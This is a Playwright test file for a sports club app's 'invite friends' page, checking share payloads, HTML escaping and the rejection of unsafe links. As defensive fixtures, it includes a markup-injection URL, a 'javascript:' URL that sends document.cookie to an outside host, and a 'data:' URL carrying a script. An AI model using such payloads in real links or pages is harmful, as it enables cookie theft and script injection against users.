import { SANNE, apiRequests, expect, expectAccessible, signInMember, test } from '../fixtures';
import { openFromMenu, serviceBase } from './member-content.helpers';

type Calls = Array<Record<string, unknown>>;
const shareCalls = (page: import('@playwright/test').Page) => page.evaluate(() => (window.clubApp!['shareCalls'] as () => Calls)());

/** What the share sheet gets: the whole invitation in its text, which every app reads, the message also as its title. */
const sheetOf = (link: string) => ({
  title: 'Word lid van Sportcentrum De Linde',
  text: `Word lid van Sportcentrum De Linde\n${link}`,
  dialogTitle: 'Word lid van Sportcentrum De Linde',
});

test.describe('invite friends', () => {
  test('two forms, each with its link and share rows; the exact values reach the share layer', async ({ page, appUrl, service }) => {
    await signInMember(page, appUrl, SANNE);
    const before = apiRequests(service).length;
    await openFromMenu(page, 'Vriend(in) uitnodigen', 'page-invite-friends');
    const screen = page.locator('page-invite-friends');
    const groups = screen.locator('.invite-group');
    await expect(groups).toHaveCount(2);
    await expect(groups.locator('.form-name')).toHaveText(['Vriendenactie: eerste maand gratis', 'Proefles aanvragen']);
    const base = serviceBase(service);
    const first = `${base}/demo-pages/aanmelden-vriendenactie`;
    const second = `${base}/demo-pages/aanmelden-proefles?bron=app&actie=vriend`;
    await expect(groups.nth(0).locator('.link-input input')).toHaveValue(first);
    await expect(groups.nth(1).locator('.link-input input')).toHaveValue(second);
    await expect(groups.nth(0).locator('.link-input')).toContainText('Deel onderstaande link');
    await expect(groups.nth(1).locator('.share-row')).toHaveCount(3);
    await expect(groups.nth(1).locator('.share-row').first()).toContainText('Deel via');
    await expectAccessible(page, 'invite friends', 'page-invite-friends');

    await groups.nth(1).locator('.share-email').click();
    await groups.nth(1).locator('.share-facebook').click();
    await groups.nth(0).locator('.share-whatsapp').click();
    const sentence = 'Klik op de aanmeld link om lid te worden van Sportcentrum De Linde. ';
    const escaped = second.replace(/&/g, '&amp;');
    await expect.poll(() => shareCalls(page)).toEqual([
      { channel: 'email', body: `${sentence}\n\r<a href='${escaped}'>${escaped}</a>`, subject: 'Word lid!', to: [] },
      { channel: 'facebook', message: 'Word lid van Sportcentrum De Linde', image: '', link: sentence + second, sheet: sheetOf(sentence + second) },
      { channel: 'whatsapp', message: 'Word lid van Sportcentrum De Linde', image: '', link: sentence + first, sheet: sheetOf(sentence + first) },
    ]);
    // No server call of its own.
    expect(apiRequests(service).length).toBe(before);
  });

  test('a link with markup is escaped in the e-mail; without sharing no share row shows', async ({ page, appUrl, service }) => {
    service.world.clubs.get(139)!.registrationForms = [{ name: 'Vreemd', url: `https://x.nl/'><b>hoi</b>` }];
    await signInMember(page, appUrl, SANNE);
    await openFromMenu(page, 'Vriend(in) uitnodigen', 'page-invite-friends');
    await page.locator('page-invite-friends .share-email').click();
    await expect
      .poll(async () => (await shareCalls(page))[0]?.['body'])
      .toBe(`Klik op de aanmeld link om lid te worden van Sportcentrum De Linde. \n\r<a href='https://x.nl/&#39;&gt;&lt;b&gt;hoi&lt;/b&gt;'>https://x.nl/&#39;&gt;&lt;b&gt;hoi&lt;/b&gt;</a>`);

    await page.evaluate(() => (window.clubApp!['shareAvailable'] as (on: boolean) => void)(false));
    await page.evaluate(() => window.clubApp!.setRoot('InviteFriendsPage'));
    const screen = page.locator('page-invite-friends');
    await expect(screen.locator('.invite-group')).toHaveCount(1);
    await expect(screen.locator('.link-input input')).toHaveValue(`https://x.nl/'><b>hoi</b>`);
    await page.waitForTimeout(300);
    await expect(screen.locator('.share-row')).toHaveCount(0);
  });
  test('a link that is no web address from the service is left out: that invitation offers no link and no share', async ({ page, appUrl, service }) => {
    service.world.clubs.get(139)!.registrationForms = [
      { name: 'Kwaadaardig', url: 'javascript:fetch("https://x.nl/?"+document.cookie)' },
      { name: 'Ingepakt', url: 'data:text/html,<script>alert(1)</script>' },
      { name: 'Aanmelden', url: 'https://delinde.nl/aanmelden' },
    ];
    await signInMember(page, appUrl, SANNE);
    await openFromMenu(page, 'Vriend(in) uitnodigen', 'page-invite-friends');
    const groups = page.locator('page-invite-friends .invite-group');
    await expect(groups.locator('.form-name')).toHaveText(['Kwaadaardig', 'Ingepakt', 'Aanmelden']);
    await expect(groups.nth(2).locator('.share-row')).toHaveCount(3);
    for (const bad of [0, 1]) {
      await expect(groups.nth(bad).locator('.link-field')).toHaveCount(0);
      await expect(groups.nth(bad).locator('.share-row')).toHaveCount(0);
    }
    await expect(page.locator('page-invite-friends')).not.toContainText('javascript:');
    await expect(page.locator('page-invite-friends')).not.toContainText('data:');
    await expectAccessible(page, 'invite friends without a usable link', 'page-invite-friends');

    await groups.nth(2).locator('.share-email').click();
    await groups.nth(2).locator('.share-whatsapp').click();
    await expect.poll(async () => (await shareCalls(page)).length).toBe(2);
    const calls = await shareCalls(page);
    expect(JSON.stringify(calls)).not.toMatch(/javascript:|data:/);
    expect(calls[0]['body']).toContain("<a href='https://delinde.nl/aanmelden'>https://delinde.nl/aanmelden</a>");
    expect(calls[1]['link']).toBe('Klik op de aanmeld link om lid te worden van Sportcentrum De Linde. https://delinde.nl/aanmelden');
  });
});
